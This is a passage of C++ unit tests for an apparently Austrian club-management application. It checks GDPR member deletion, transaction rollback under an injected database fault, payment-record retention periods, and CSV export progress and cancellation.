                                 "zuerst den Austritt eintragen.\n\nAlternative: Daten können anonymisiert werden "
                                 "(personenbezogene Daten werden entfernt, Buchhaltungsdaten bleiben für BAO erhalten)."));

    // A fault after the invoices are gone, at the member row.
    conn.exec("CREATE TRIGGER stoerung BEFORE DELETE ON mitglieder BEGIN SELECT RAISE(ABORT, 'Störung'); END");
    // The trigger is committed first, so that it lies outside the transaction that the failing
    // deletion has to undo.
    conn.commit();
    const LoeschErgebnis f = delete_mitglied(conn, rolle("Kassier"), m, kHeute);
    EXPECT_FALSE(f.success);
    EXPECT_TRUE(f.message.startsWith("Fehler: ")) << f.message.toStdString();
    // RAISE(ABORT) undoes only its own statement. The invoices and PRAE rows deleted before it
    // return only if delete_mitglied rolls back the whole transaction.
    EXPECT_EQ(schreibstand() + anzahl("SELECT COUNT(*) FROM prae_empfaenger"), vorher);
    EXPECT_EQ(anzahl("SELECT COUNT(*) FROM rechnungspositionen"), 1);
    // A lacking right throws, unlike the refusal and the fault above, which come back as a result.
    EXPECT_THROW(delete_mitglied(conn, rolle("Mitglied"), m, kHeute), RechtError);
}

// A recipient linked through the recipient dialog's member chooser: the
// payments' retention blocks the deletion until 31 December of the seventh
// year, the scope names the records, and the deletion then takes them.
TEST_F(DbTest, LinkedPraeRecipientIsPartOfTheMembersDeletion) {
    const qint64 m = mitglied_roh("M-0009", "Sepp", "Mair", 0, "ausgetreten");
    const UserRecord k = rolle("Kassier");
    PraeEmpfaengerInput in;
    in.vorname = "Sepp";
    in.nachname = "Mair";
    in.svnr = "1234010180";
    in.mitglied_id = 999;
    EXPECT_EQ(ablehnung([&] { save_prae_empfaenger(k, in); }), QString("Mitglied nicht gefunden."));
    in.mitglied_id = m;
    const qint64 e = save_prae_empfaenger(k, in);
    PraeAuszahlungInput a;
    a.empfaenger_id = e;
    a.datum = "01.03.2026";
    a.betrag = "30";
    a.als_ausgabe = false; // the expense is not what this test is about
    ASSERT_TRUE(save_prae_auszahlung(k, a, true).gespeichert);
    {
        Connection c;
        EXPECT_EQ(c.scalar("SELECT details FROM audit_log WHERE tabelle = 'prae_empfaenger' AND aktion = 'INSERT'").toString(),
                  QString("Empfänger angelegt: Sepp Mair (Mitglied M-0009)"));
    }
    const struct {
        QDate heute;
        bool darf;
    } faelle[] = {{QDate(2026, 6, 15), false}, {QDate(2033, 12, 30), false}, {QDate(2033, 12, 31), true}};
    Connection conn;
    for (const auto &f : faelle) {
        const LoeschPruefung p = check_deletion_eligibility(conn, m, f.heute);
        EXPECT_EQ(p.can_delete, f.darf) << f.heute.toString().toStdString();
        EXPECT_EQ(p.reasons.contains("PRAE-Aufzeichnungspflicht: Daten müssen bis 31.12.2033 aufbewahrt werden."), !f.darf);
    }
    EXPECT_EQ(dsgvo_umfang(conn, m, false),
              QString("Gelöscht werden:\n• die Stammdaten des Mitglieds\n• 1 verknüpfte(r) PRAE-Empfänger mit 1 "
                      "Auszahlung(en)\n\nErhalten bleiben:\n• die Einträge im Änderungsprotokoll und die Buchungstexte "
                      "(BAO §§ 131, 132: Buchhaltungsdaten dürfen nicht verändert werden)\n• verschlüsselte Backups, bis "
                      "sie durch neuere ersetzt werden (die letzten 30 bleiben)"));
    const LoeschErgebnis r = delete_mitglied(conn, k, m, QDate(2033, 12, 31));
    ASSERT_TRUE(r.success) << r.message.toStdString();
    EXPECT_EQ(conn.scalar("SELECT COUNT(*) FROM prae_empfaenger").toInt(), 0);
    EXPECT_EQ(conn.scalar("SELECT COUNT(*) FROM prae_auszahlungen").toInt(), 0);
    EXPECT_TRUE(dir.logText().contains("Mitgliedsnr. M-0009 vollständig gelöscht (DSGVO)")) << dir.logText().toStdString();
}

// The export tells each step; stopped at the third, it takes away the files
// it had written and records nothing.
TEST_F(DbTest, CsvExportReportsItsStepsAndACancelLeavesNoFile) {
    QTemporaryDir out;
    Connection conn;
    QStringList steps;
    int total = 0;
    const auto zaehle = [&](int schritt, int schritte, const QString &text) {
        total = schritte;
        if (steps.isEmpty() || steps.last() != text)
            steps << QString("%1/%2 %3").arg(schritt).arg(schritte).arg(text);
        return true;
    };
    const CsvExportErgebnis ok = export_all_csv(conn, rolle("Admin", "admin"), out.path(), true, zaehle);
    ASSERT_TRUE(ok.ok()) << ok.error.toStdString();
    ASSERT_EQ(total, ok.tabellen.size() + 1);
    EXPECT_EQ(steps.first(), QString("1/%1 Tabelle %2 (1 von %1) …").arg(total).arg(ok.tabellen.first().tabelle));
    EXPECT_EQ(steps.last(), QString("%1/%1 Übersicht der Tabellen (%1 von %1) …").arg(total));

    QTemporaryDir stopped;
    const CsvExportErgebnis r = export_all_csv(conn, rolle("Admin", "admin"), stopped.path(), true,
                                               [](int schritt, int, const QString &) { return schritt < 3; });
    EXPECT_TRUE(r.abgebrochen);
    EXPECT_FALSE(r.ok());
    EXPECT_EQ(r.error, "Der Export wurde abgebrochen; es blieb keine Datei zurück.");
    EXPECT_TRUE(QDir(stopped.path()).entryList(QDir::Files | QDir::Hidden | QDir::NoDotAndDotDot).isEmpty());
    EXPECT_EQ(conn.scalar("SELECT COUNT(*) FROM audit_log WHERE aktion = 'EXPORT'").toInt(), 1); // the first one only
}
